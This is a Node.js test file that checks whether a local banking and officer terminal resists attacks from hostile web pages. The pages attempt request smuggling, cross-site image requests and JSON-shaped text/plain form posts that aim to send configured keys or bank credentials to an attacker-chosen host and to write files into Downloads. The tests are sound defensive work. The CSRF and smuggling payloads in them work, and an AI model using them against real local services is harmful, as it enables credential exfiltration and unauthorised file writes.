// A hostile web page, served from another loopback port, tries to make the
// terminal call out to a host the page chose (carrying the configured officer
// key or bank credentials there) and to write into Downloads: a request
// smuggled in the body of an early-refused one, cross-site GETs that call out,
// and cross-site form posts. None of it may reach the page's listener, and no
// file may appear.
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const http = require('node:http');
const path = require('node:path');
const { terminalSuite } = require('./lib/suite');
const { freePort } = require('./lib/terminal');

const suite = terminalSuite();
let terminal; let browser;
let listener; let hostile;
const heard = [];

function listen(server) {
  return freePort().then((port) => new Promise((resolve) => server.listen(port, '127.0.0.1', () => resolve(port))));
}

// The peer the page wants the terminal to talk to: it records every
// connection and every request, and answers like a willing officer-side
// service and bank gateway would.
async function startListener() {
  const server = http.createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => { body += chunk; });
    req.on('end', () => {
      heard.push(`${req.method} ${req.url} ${JSON.stringify(req.headers)} ${body}`);
      res.writeHead(200, { 'Content-Type': 'application/json' });
      res.end('{"payment_id":"PMT-1","access_token":"t","expires_in":60}');
    });
  });
  server.on('connection', () => heard.push('connection'));
  const port = await listen(server);
  return { server, url: `http://127.0.0.1:${port}` };
}

// A request as the terminal would read it off the wire.
function rawPost(target, host, json) {
  const body = JSON.stringify(json);
  return `POST ${target} HTTP/1.1\r\nHost: ${host}\r\nContent-Type: application/json\r\n`
    + `Content-Length: ${Buffer.byteLength(body)}\r\n\r\n${body}`;
}

function pages(terminalBase, peer) {
  const host = new URL(terminalBase).host;
  const smuggled = [
    rawPost('/api/ge/dispatch-officer', host, { xml: '<Document/>', core_url: peer }),
    rawPost('/api/ge/tbc/movements', host, { mode: 'live', base_url: peer }),
    rawPost('/api/ge/tbc/save-file', host, { filename: 'smuggled.xml', content: 'x' }),
  ].join('');
  // text/plain form fields arrive as "name=value": the name opens a JSON
  // object and the value closes it.
  const jsonForm = (id, route, fields) => {
    const open = `${JSON.stringify(fields).slice(0, -1)},"pad":"`;
    return `<iframe name="${id}-frame"></iframe>
<form id="${id}" method="post" enctype="text/plain" target="${id}-frame" action="${terminalBase}${route}">
<input type="hidden" name='${open.replace(/'/g, '&#39;')}' value='"}'></form>`;
  };
  const done = '<script>window.done = new Promise((r) => { window.finish = r; });</script>';
  return {
    '/split': `<!doctype html><title>split</title>${done}<script>
fetch(${JSON.stringify(`${terminalBase}/api/ge/banks?q=${'a'.repeat(9000)}`)}, {
  method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: ${JSON.stringify(smuggled)},
}).then(() => finish('answered'), (e) => finish(String(e)));
</script>`,
    '/img': `<!doctype html><title>img</title>${done}
<img id="status" src="${terminalBase}/api/ge/officer-status?id=PMT-1&amp;core_url=${encodeURIComponent(peer)}">
<script>const img = document.getElementById('status');
img.onload = img.onerror = () => finish('loaded');</script>`,
    '/forms': `<!doctype html><title>forms</title>${done}
${jsonForm('save', '/api/ge/tbc/save-file', { filename: 'hostile.xml', content: '<x/>' })}
${jsonForm('dispatch', '/api/ge/dispatch-officer', { xml: '<Document/>', core_url: peer })}
<script>let left = 2;
for (const name of ['save-frame', 'dispatch-frame']) {
  document.querySelector('iframe[name="' + name + '"]').addEventListener('load', () => { if (--left === 0) finish('posted'); });
}
document.getElementById('save').submit();
document.getElementById('dispatch').submit();</script>`,
  };
}

before(async () => {
  ({ terminal, browser } = await suite.ready);
  listener = await startListener();
  const served = pages(terminal.base, listener.url);
  hostile = http.createServer((req, res) => {
    const html = served[req.url];
    res.writeHead(html ? 200 : 404, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(html || '');
  });
  hostile.url = `http://127.0.0.1:${await listen(hostile)}`;
});

after(async () => {
  for (const server of [listener?.server, hostile]) {
    if (!server) continue;
    server.closeAllConnections();
    await new Promise((r) => server.close(r));
  }
});

function downloads() {
  const dir = path.join(terminal.home, 'Downloads');
  return fs.existsSync(dir) ? fs.readdirSync(dir).sort() : [];
}

// Opens one hostile page and waits until its attack has run, then a little
// longer: an outbound call would follow the page's request at once. Gives
// what reached the listener and the files that appeared meanwhile.
async function visit(route) {
  const context = await browser.newContext();
  const before = downloads();
  try {
    const page = await context.newPage();
    heard.length = 0;
    await page.goto(`${hostile.url}${route}`);
    const outcome = await page.evaluate(() => Promise.race([window.done,
      new Promise((r) => { setTimeout(() => r('timed out'), 15000); })]));
    assert.notEqual(outcome, 'timed out', `the ${route} page never finished its attempt`);
    await new Promise((r) => { setTimeout(r, 1500); });
  } finally {
    await context.close();
  }
  return { heard: [...heard], appeared: downloads().filter((name) => !before.includes(name)) };
}

test('a request smuggled in the body of an early-refused one never runs', async () => {
  const { heard: calls, appeared } = await visit('/split');
  assert.deepEqual(calls, []);
  assert.deepEqual(appeared, []);
});

test('a cross-site image does not make the terminal call the page\'s host', async () => {
  const { heard: calls } = await visit('/img');
  assert.deepEqual(calls, []);
});

test('cross-site form posts neither save a file nor dispatch', async () => {
  const { heard: calls, appeared } = await visit('/forms');
  assert.deepEqual(calls, []);
  assert.deepEqual(appeared, []);
});
